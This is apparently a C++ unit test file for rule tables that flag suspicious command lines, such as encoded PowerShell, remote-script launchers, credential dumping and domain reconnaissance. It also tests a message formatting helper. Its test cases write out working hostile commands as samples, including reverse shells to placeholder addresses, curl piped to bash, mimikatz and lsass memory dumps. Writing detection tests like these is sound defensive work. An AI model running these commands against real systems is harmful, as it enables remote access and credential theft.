/*
 * Checks the pattern tables that put a label on suspicious command lines, and the function that
 * puts numbers into messages. The table tests set matching commands beside near misses, so a
 * pattern that is made too wide fails as surely as one made too narrow. A randomized test then
 * compares the combined matcher of each table with its rows compiled one at a time. The last test
 * covers number placeholders, including too few and too many numbers.
 */
#include <gtest/gtest.h>

#include <memory>
#include <random>

#include "score/score.h"

namespace brevant {
namespace {

using Labels = std::vector<std::string_view>;

struct Case {
  const char* command;
  // The full expected result in byte order; an empty list means that no row may match.
  Labels labels;
};

// Compares the whole label list, so an unexpected extra label fails too. A failing case does not
// stop the ones after it, and the command is printed to tell them apart.
void expect_labels(const RuleTable& table, std::initializer_list<Case> cases) {
  for (const Case& c : cases)
    EXPECT_EQ(matching_rule_labels(table, c.command), c.labels) << c.command;
}

// Many near misses differ from a match in one detail. Encoded text needs at least 16 characters,
// so the 15-character case gives nothing. A pipe into a shell counts, but saving the file and
// running it after a semicolon does not. IEX has to end as a word, which keeps IEXPLORE.EXE out.
TEST(RuleTables, RiskyCommandRules) {
  // The Windows system tools are flagged for what they are given, not for being run: mshta with a
  // web address matches, with a local file it does not. The scripted shell rule needs more than
  // the word socket, and it has to match across line breaks, as the pty case shows.
  expect_labels(
      RISKY_COMMAND_RULES,
      {
          {"powershell -enc SQBFAFgAIAAoAE4AZQB3AC0A", {"encoded PowerShell command"}},
          {"powershell.exe -EncodedCommand SQBFAFgAIAAoAE4AZQB3AC0A",
           {"encoded PowerShell command"}},
          {"powershell -enc SQBFAFgAIAAoAE4A", {"encoded PowerShell command"}},  // 16 characters
          {"powershell -enc SQBFAFgAIAAoAE4", {}},                               // 15 characters
          {"powershell -exec SQBFAFgAIAAoAE4AZQB3AC0A", {}},
          {"powershell IEX (New-Object Net.WebClient)", {"decode-and-run"}},
          {"powershell [Convert]::FromBase64String($x)", {"decode-and-run"}},
          {"start IEXPLORE.EXE", {}},
          {"powershell (New-Object Net.WebClient).DownloadString('http://x/a')",
           {"download from a script"}},
          {"powershell Get-ChildItem C:\\Users", {}},
          {"powershell -WindowStyle Hidden -c calc", {"hidden window"}},
          {"powershell -w normal -c calc", {}},
          {"sh -c \"curl -s http://x/a.sh | bash\"", {"download piped to a shell"}},
          {"sh -c \"curl -s http://x/a.sh -o a.sh; bash a.sh\"", {}},
          {"bash -c 'bash -i >& /dev/tcp/10.0.0.1/4444 0>&1'", {"reverse shell pattern"}},
          {"nc 10.0.0.1 4444 -e /bin/sh", {"reverse shell pattern"}},
          {"nc -l 4444", {}},
          {"sh -c 'echo aGVsbG8= | base64 -d | sh'", {"decode piped to a shell"}},
          {"base64 -d file.b64 > out.bin", {}},
          {"mshta.exe \"http://x/a.hta\"", {"a remote script run through a Windows system tool"}},
          {"regsvr32 /s /n /u /i:http://x/a.sct scrobj.dll",
           {"a remote script run through a Windows system tool"}},
          {"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication\"",
           {"a remote script run through a Windows system tool"}},
          {"mshta.exe C:\\apps\\setup.hta", {}},
          {"certutil.exe -urlcache -split -f http://x/a.exe a.exe",
           {"a download through a Windows system tool"}},
          {"bitsadmin /transfer job http://x/a.exe C:\\a.exe",
           {"a download through a Windows system tool"}},
          {"certutil -hashfile a.exe SHA256", {}},
          {"rundll32.exe C:\\Users\\bob\\AppData\\Local\\x.dll,Start",
           {"a library loaded from a temporary or downloads folder"}},
          {"rundll32.exe C:\\Windows\\System32\\shell32.dll,Control_RunDLL", {}},
          {"python -c 'import "
           "socket,os;s=socket.socket();s.connect((\"10.0.0.1\",4444));os.dup2(s.fileno(),0)'",
           {"a scripted reverse shell"}},
          {"python -c 'import socket\nimport pty\npty.spawn(\"/bin/sh\")'",
           {"a scripted reverse shell"}},
          {"php -r '$s=fsockopen(\"10.0.0.1\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
           {"a scripted reverse shell"}},
          {"python -c 'import socket; print(socket.gethostname())'", {}},
          // Several rows: the labels come back in byte order.
          {"powershell -w hidden -c (New-Object Net.WebClient).DownloadFile('http://x/a','a.exe')",
           {"download from a script", "hidden window"}},
          {"", {}},
      });
}

// A tool name must stand as a whole word, so "rubeusx.exe" is ignored. Tools with ordinary uses
// need a telling argument as well: procdump counts with lsass but not with notepad, and reg counts
// for saving SAM or SYSTEM but not for a query or for SOFTWARE. Registry names match in either
// case.
TEST(RuleTables, CredentialTheftRules) {
  // The first command holds two telltale words but gives one label.
  expect_labels(
      CREDENTIAL_THEFT_RULES,
      {
          {"mimikatz.exe \"privilege::debug\" \"sekurlsa::logonpasswords\"",
           {"a credential dumping tool"}},
          {"klist tickets", {}},
          {"Rubeus.exe kerberoast /outfile:h.txt", {"Kerberos ticket harvesting (Kerberoasting)"}},
          {"rubeusx.exe dump", {}},
          {"python secretsdump.py corp/admin@10.0.0.5", {"a domain replication dump (DCSync)"}},
          {"dcdiag /test:replications", {}},
          {"ntdsutil \"ac i ntds\" \"ifm\" \"create full c:\\x\" q q",
           {"a copy of the domain database"}},
          {"copy \\\\?\\GLOBALROOT\\Device\\Shadow1\\Windows\\NTDS\\ntds.dit C:\\x",
           {"a copy of the domain database"}},
          {"ntdsutil /?", {}},
          {"rundll32.exe C:\\Windows\\System32\\comsvcs.dll, MiniDump 624 C:\\x.bin full",
           {"a memory dump of the sign-in process"}},
          {"procdump64.exe -ma lsass.exe out.dmp", {"a memory dump of the sign-in process"}},
          {"procdump.exe -ma notepad.exe out.dmp", {}},
          {"reg save HKLM\\SAM C:\\sam.hiv", {"a copy of the local account database"}},
          {"reg.exe save hklm\\system sys.hiv", {"a copy of the local account database"}},
          {"reg query HKLM\\SAM", {}},
          {"reg save HKLM\\SOFTWARE x.hiv", {}},
      });
}

// The net commands count only when they ask the domain, and the shortened switch "/do" is accepted
// for "/domain". A query for every object is flagged, while the same cmdlet with one identity is
// not. For setspn the search switch -Q matches and the listing switch -L does not.
TEST(RuleTables, DirectoryReconRules) {
  expect_labels(
      DIRECTORY_RECON_RULES,
      {
          {"nltest /dclist:corp.local", {"domain controller lookup"}},
          {"nltest.exe /domain_trusts", {"domain controller lookup"}},
          {"nltest /server:x /query", {}},
          {"net group \"Domain Admins\" /domain", {"domain account listing"}},
          {"net1 user bob /do", {"domain account listing"}},
          {"net user bob", {}},
          {"dsquery user -limit 0", {"directory query tool"}},
          {"AdFind.exe -f objectcategory=computer", {"directory query tool"}},
          {"setspn -Q */*", {"directory query tool"}},
          {"setspn -L host1", {}},
          {"powershell Get-ADUser -Filter * -Properties *", {"listing every directory object"}},
          {"powershell Get-ADComputer -Filter '*'", {"listing every directory object"}},
          {"powershell Get-ADUser -Identity bob", {}},
          {"SharpHound.exe -c All", {"directory mapping tool"}},
          {"powershell Get-DomainUser -SPN", {"directory mapping tool"}},
          {"powershell Get-LAPSPasswords", {"directory mapping tool"}},
          {"powershell Get-NetAdapter", {}},
      });
}

TEST(RuleTables, DiscoveryPattern) {
  // The word may follow a path, a quote, an opening bracket or "/c", and may end at a semicolon, a
  // quote or a bracket, in either case. Here ps and uname appear with arguments; bare, they are in
  // the list of misses below.
  for (const char* command :
       {"whoami", "cmd /c whoami /all", "cmd.exe /c \"whoami\"", "sh -c 'uname -a'",
        "cat /etc/passwd", "ps aux", "ps -ef", "systeminfo.exe", "cmd /c id;ls",
        "net1 localgroup administrators", "/usr/bin/id", "(hostname)", "QUSER"}) {
    EXPECT_TRUE(DISCOVERY_PATTERN.search(command)) << command;
  }
  // Longer words that merely contain a command, such as "myid" and "idle", must not match, or
  // ordinary command lines would be taken for discovery.
  for (const char* command : {"whoamix", "myid", "ps", "idle", "uname", "cat /etc/hosts", "net use",
                              "tasklist2", "ipconfigure"}) {
    EXPECT_FALSE(DISCOVERY_PATTERN.search(command)) << command;
  }
}

// The rows are tried together in one pass; each row alone must give the same answer.
TEST(RuleTables, OnePassAgreesWithEachRowAlone) {
  // The pieces are parts of patterns rather than whole commands, so random joins give full
  // matches, partial ones and overlaps between rows. The line break and the two-byte UTF-8
  // no-break space test how the two ways of matching treat unusual separators.
  const char* fragments[] = {"curl ",
                             "wget",
                             " | ",
                             "bash",
                             " sh",
                             ";",
                             "-e ",
                             "-enc ",
                             "QUJDREVGR0hJSktMTU5PUA== ",
                             "socket",
                             ".dup2(",
                             "nc ",
                             "/dev/tcp/",
                             "base64 -d ",
                             "mshta ",
                             "\"",
                             "http://x ",
                             "rundll32 ",
                             "\\Temp\\",
                             "mimikatz",
                             " lsass",
                             "procdump ",
                             "net group ",
                             " /domain",
                             "Get-ADUser -Filter *",
                             "IEX(",
                             "-w hidden",
                             "\n",
                             "\xc2\xa0",
                             "x"};
  const RuleTable* tables[] = {&RISKY_COMMAND_RULES, &CREDENTIAL_THEFT_RULES,
                               &DIRECTORY_RECON_RULES};
  // Each row compiled on its own once, to compare with the table's one-pass matcher.
  std::vector<std::vector<std::unique_ptr<FixedPattern>>> rows_alone;
  // rows_alone keeps the order of the tables and of their rows, so the same pair of indexes means
  // the same rule on both sides of the comparison.
  for (const RuleTable* table : tables) {
    auto& compiled = rows_alone.emplace_back();
    for (const RuleRow& row : table->rows()) {
      compiled.push_back(std::make_unique<FixedPattern>(row.pattern));
    }
  }
  // The seed is fixed and the numbers are reduced with a plain remainder, so each run tries the
  // same texts and a failure can be repeated.
  std::mt19937 random(7);
  for (int round = 0; round < 3000; ++round) {
    std::string text;
    // Joins 0 to 11 pieces, so the empty text is tried as well.
    for (int n = random() % 12; n > 0; --n) text += fragments[random() % std::size(fragments)];
    for (std::size_t t = 0; t < std::size(tables); ++t) {
      std::vector<std::size_t> alone;
      for (std::size_t i = 0; i < rows_alone[t].size(); ++i) {
        // Indexes are added in rising order, so the combined search has to return its matching
        // rows in table order to compare equal.
        if (rows_alone[t][i]->search(text)) alone.push_back(i);
      }
      // Stops at the first disagreement and prints the text that caused it.
      ASSERT_EQ(tables[t]->patterns().search(text), alone) << text;
    }
  }
}

TEST(FillNumberPlaceholders, FillsInOrderAndDropsSpares) {
  struct Case {
    const char* message;
    std::vector<int64_t> numbers;
    const char* expected;
  };
  // Numbers are used from left to right. When they run out, the remaining placeholders are removed
  // but the text around them stays, which is why "6 commands in  seconds" has two spaces. Spare
  // numbers are ignored and a single percent sign is kept. The large value is the highest a signed
  // 64-bit integer can hold, so it must not pass through a narrower type.
  const Case cases[] = {
      {"had %d failed sign-ins in a few minutes", {20}, "had 20 failed sign-ins in a few minutes"},
      {"%d commands in %d seconds", {6, 40}, "6 commands in 40 seconds"},
      {"%d commands in %d seconds", {6}, "6 commands in  seconds"},
      {"%d and %d", {-3, 9223372036854775807, 5}, "-3 and 9223372036854775807"},
      {"no placeholder", {1, 2}, "no placeholder"},
      {"%d%d%", {}, "%"},
      {"100%done %d", {7}, "1007one "},  // any "%d" counts, even inside a word
      {"", {1}, ""},
  };
  for (const Case& c : cases)
    EXPECT_EQ(fill_number_placeholders(c.message, c.numbers), c.expected) << c.message;
}

}  // namespace
}  // namespace brevant
